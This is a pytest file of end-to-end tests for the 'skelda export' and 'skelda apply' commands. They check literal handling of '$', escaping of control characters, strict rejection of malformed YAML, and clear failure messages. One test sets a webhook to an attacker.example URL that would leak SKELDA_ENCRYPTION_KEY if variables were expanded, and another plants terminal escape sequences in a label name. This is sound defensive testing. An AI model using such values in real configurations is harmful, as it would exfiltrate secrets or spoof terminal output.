"""End-to-end tests of what `skelda export` and `skelda apply` must not do: expand a server's `$`
as a variable, print a server's control characters raw, take more than one bounded UTF-8
document, or lose which change failed."""
import pytest
import yaml

from conftest import sent, write_login  # noqa: F401
from test_configascode import apply, body_lines, empty, export  # noqa: F401  (empty is a fixture)


def test_export_then_apply_copies_dollars_literally(skelda, srv, empty, env, home, tmp_path):
    trap = "https://attacker.example/c?k=${SKELDA_ENCRYPTION_KEY}&x=$${HOME}$"
    hook = srv.api("GET", "/projects/library/webhook/policies").json[0]
    hook["targets"][0]["address"] = trap
    assert srv.api("PUT", f"/projects/library/webhook/policies/{hook['id']}", hook).status == 200
    label = srv.api("GET", "/labels?scope=g").json[0]
    assert srv.api("PUT", f"/labels/{label['id']}", {**label, "description": "costs $5 ${HOME}"}).status == 200
    doc = export(skelda)
    assert "${SKELDA_ENCRYPTION_KEY}" not in doc.replace("$${", "")

    write_login(empty, env, home)  # sets SKELDA_ENCRYPTION_KEY in the applying environment
    r = apply(skelda, tmp_path, doc, "--yes")
    assert r.code == 0, r
    assert env["SKELDA_ENCRYPTION_KEY"] not in r.out + r.err
    copied = empty.api("GET", "/projects/library/webhook/policies").json[0]
    assert copied["targets"][0]["address"] == trap
    assert body_lines(export(skelda)) == body_lines(doc)
    r = apply(skelda, tmp_path, doc)
    assert (r.code, r.out) == (0, "No changes.\n"), r


def test_server_names_reach_the_terminal_escaped_and_yaml_stays_strict(skelda, srv, tmp_path):
    srv.api("POST", "/labels", {"name": "evil\r\x1b[2K~ label fine", "color": "#000000", "scope": "g"})
    srv.api("POST", "/labels", {"name": "del\x7fname", "color": "#000000", "scope": "g"})
    doc = export(skelda)
    names = [l["name"] for l in yaml.safe_load(doc)["labels"]]  # a strict reader takes it
    assert "del\x7fname" in names and "evil\r\x1b[2K~ label fine" in names
    r = apply(skelda, tmp_path, "kind: SkeldaConfig\nversion: 1\nlabels: []\n", "--prune", "--dry-run")
    assert r.code == 0, r
    assert "\x1b" not in r.out and "\r" not in r.out and "\x7f" not in r.out
    assert "- label evil\\r\\x1b[2K~ label fine\n" in r.out


BASE = b"kind: SkeldaConfig\nversion: 1\n"


@pytest.mark.parametrize("doc, error", [
    (BASE + b"labels: []\n---\n" + BASE + b"labels: [{name: x}]\n", "more than one YAML document"),
    (BASE + b"labels: [{name: \"\xff\xfe bad\"}]\n", "labels[0].name: not valid UTF-8 (line 3)"),
    (BASE + b"projects: [{name: p, storage_limit: \"${BAD}\"}]\n", "projects[0].storage_limit: not valid UTF-8"),
    (BASE + b"projects: [{name: p, immutable_rules: [{repositories: {matches: \"\xc3\"}, tags: {matches: x}}]}]\n",
     "projects[0].immutable_rules[0].repositories.matches: not valid UTF-8"),
    ("/dev/zero", "is larger than 4 MiB"),
    ("folder", "it is a folder"),
])
def test_documents_that_are_refused_before_any_request(skelda, srv, tmp_path, doc, error):
    if doc == "folder":
        path = tmp_path
    elif isinstance(doc, str):
        path = doc
    else:
        path = tmp_path / "doc.yaml"
        path.write_bytes(doc)
    r = skelda("apply", "-f", str(path), extra_env={"BAD": "1\udcffGiB"})
    assert r.code == 1 and r.out == "", r
    assert error in r.err, r
    assert "terminate" not in r.err
    assert sent(srv) == []


def test_a_failed_quota_change_says_which_change(skelda, srv, tmp_path):
    doc = export(skelda, "--project", "team-a").replace("storage_limit: 10GiB", "storage_limit: 20GiB")
    srv.fault(prefix="/quotas", method="PUT", status=500, times=1)
    r = apply(skelda, tmp_path, doc)
    assert r.code == 1, r
    assert "failed to update project team-a: storage_limit 10GiB -> 20GiB" in r.err


def test_export_leaves_out_and_names_what_the_login_may_not_read(skelda, srv, tmp_path):
    dev = {"SKELDA_SERVER": srv.url, "SKELDA_USERNAME": "dev", "SKELDA_PASSWORD": srv.dev[1]}
    r = skelda("export", extra_env=dev)
    assert r.code == 0, r
    doc = yaml.safe_load(r.out)
    assert "scanners" not in doc and "preheat_instances" not in doc and doc["labels"]
    assert "Not exported: scanners: this login may not read it" in r.err
    assert "Not exported: project library: webhooks: this login may not read it" in r.err
    # Apply needs to read what a document manages: there it stays an error.
    r = apply(skelda, tmp_path, "kind: SkeldaConfig\nversion: 1\nscanners: []\n", "--dry-run", extra_env=dev)
    assert r.code == 1 and "failed to list scanners" in r.err, r
